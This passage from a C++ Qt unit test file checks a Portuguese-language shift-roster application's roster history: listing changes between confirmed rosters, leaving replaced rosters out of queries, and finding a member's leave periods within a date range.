                             "01/12 Turno 1: 7 - JOÃO DA CONCEIÇÃO -> 12 - MARIA \"MÃE\"; SILVA",
                             "02/12 Turno 1: 12 - MARIA \"MÃE\"; SILVA -> 7 - JOÃO DA CONCEIÇÃO",
                             "02/12 Turno 2: 7 - JOÃO DA CONCEIÇÃO -> ",
                         }));
        QVERIFY(MudancasEntre(antiga, antiga).isEmpty());
    }

    // The questions read the rosters in force; a replaced one only when asked for.
    void substituidaForaDasConsultas() {
        PastaDeDados pasta;
        EscalaConfirmada antiga = EscalaDeTurnos();
        antiga.substituidaPor = QStringLiteral("Historico/outra.csv");
        antiga.substituidaEm = Momento.addSecs(60);
        GuardarNoHistorico(antiga);
        EscalaConfirmada nova = EscalaDeTurnos(Momento.addSecs(60));
        nova.escala[3][2] = QString(); // 01/12 turn 1: 7 no longer
        GuardarNoHistorico(nova);
        const ListaDoHistorico lista = ListarHistorico();
        QCOMPARE(lista.escalas.size(), 2);
        QCOMPARE(lista.escalas[0].arquivo, nova.arquivo); // the later confirmation first
        QStringList erros;
        const QDate dia(2026, 12, 1);
        QCOMPARE(Resumo(QuemEstavaDeServico(lista, dia, erros)),
                 QStringList{"01/12 Guarda; Norte Turno 2 12"});
        QCOMPARE(QuemEstavaDeServico(lista, dia, erros, true).size(), 3);
        QCOMPARE(AgendaDe(lista, QStringLiteral("7"), dia, dia).plantoes.size(), 0);
        QCOMPARE(AgendaDe(lista, QStringLiteral("7"), dia, dia, true).plantoes.size(), 1);
        QVERIFY(erros.isEmpty());
    }

    // A member's leave periods that touch the range, an open one included.
    void afastamentos() {
        Servico(3, QStringLiteral("Guarda"), QStringLiteral("12 x 36"), 2);
        for (TipoPes& p : VetPes) p = TipoPes{QStringLiteral("0"), {}, {}, {}};
        VetPes[1].Numero = QStringLiteral("12");
        VetPes[1].Servico = QStringLiteral("3");
        VetPes[1].Afast[4] = {NumTurnoInt(1, QDate(2026, 12, 5)),
                              NumTurnoInt(2, QDate(2026, 12, 8)), QStringLiteral("Férias")};
        VetPes[1].Afast[1] = {NumTurnoInt(1, QDate(2026, 11, 1)),
                              NumTurnoInt(2, QDate(2026, 11, 3)), QStringLiteral("Curso")};
        VetPes[1].Afast[2] = {NumTurnoInt(1, QDate(2026, 12, 20)), 0, QStringLiteral("Licença")};
        const QList<AfastamentoNoPeriodo> dentro =
            AfastamentosNoPeriodo(QStringLiteral("12"), QDate(2026, 12, 1), QDate(2026, 12, 31));
        QCOMPARE(dentro.size(), 2);
        QCOMPARE(dentro[0].turno, 2);
        QVERIFY(!dentro[0].fim.isValid());
        QCOMPARE(dentro[1].inicio, QDate(2026, 12, 5));
        QCOMPARE(dentro[1].fim, QDate(2026, 12, 8));
        QCOMPARE(dentro[1].turno, 0);
        QVERIFY(AfastamentosNoPeriodo(QStringLiteral("13"), QDate(2026, 12, 1), QDate(2026, 12, 31))
                    .isEmpty());
    }
};

QTEST_GUILESS_MAIN(TesteHistorico)
#include "tst_historico.moc"
